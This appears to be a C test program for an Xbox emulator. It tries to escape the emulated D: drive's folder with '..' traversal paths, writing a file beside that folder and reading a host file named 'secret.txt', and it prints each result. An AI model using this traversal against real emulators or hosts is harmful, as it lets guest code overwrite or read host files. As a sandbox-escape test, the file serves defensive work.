/* The escape disc's second program: if it ever runs with D: outside the hard-disk folder, it writes a
 * file beside that folder and reads the host's file there. Each attempt prints what it got. */
#include "xbox.h"

static NTSTATUS open_file(HANDLE *h, const char *path, ACCESS_MASK access, ULONG disposition)
{
    OBJECT_STRING name;
    OBJECT_ATTRIBUTES oa = {0, &name, 0x40};
    IO_STATUS_BLOCK iosb;
    RtlInitAnsiString(&name, path);
    return NtCreateFile(h, access | SYNCHRONIZE, &oa, &iosb, 0, FILE_ATTRIBUTE_NORMAL, 0, disposition,
                        FILE_NON_DIRECTORY_FILE | FILE_SYNCHRONOUS_IO_NONALERT);
}

int main(void)
{
    HANDLE h;
    IO_STATUS_BLOCK iosb;
    char text[64];
    NTSTATUS st = open_file(&h, "\\??\\D:\\..\\..\\..\\escaped.txt", GENERIC_WRITE, FILE_OVERWRITE_IF);
    if (st >= 0) {
        NtWriteFile(h, 0, 0, 0, &iosb, "out", 3, 0);
        NtClose(h);
    }
    DbgPrint("next: write beside the folder %08x\n", st);
    st = open_file(&h, "\\??\\D:\\..\\..\\..\\secret.txt", GENERIC_READ, FILE_OPEN);
    memset(text, 0, sizeof text);
    if (st >= 0) {
        NtReadFile(h, 0, 0, 0, &iosb, text, sizeof text - 1, 0);
        NtClose(h);
    }
    DbgPrint("next: read beside the folder %08x \"%s\"\n", st, text);
    return 0;
}
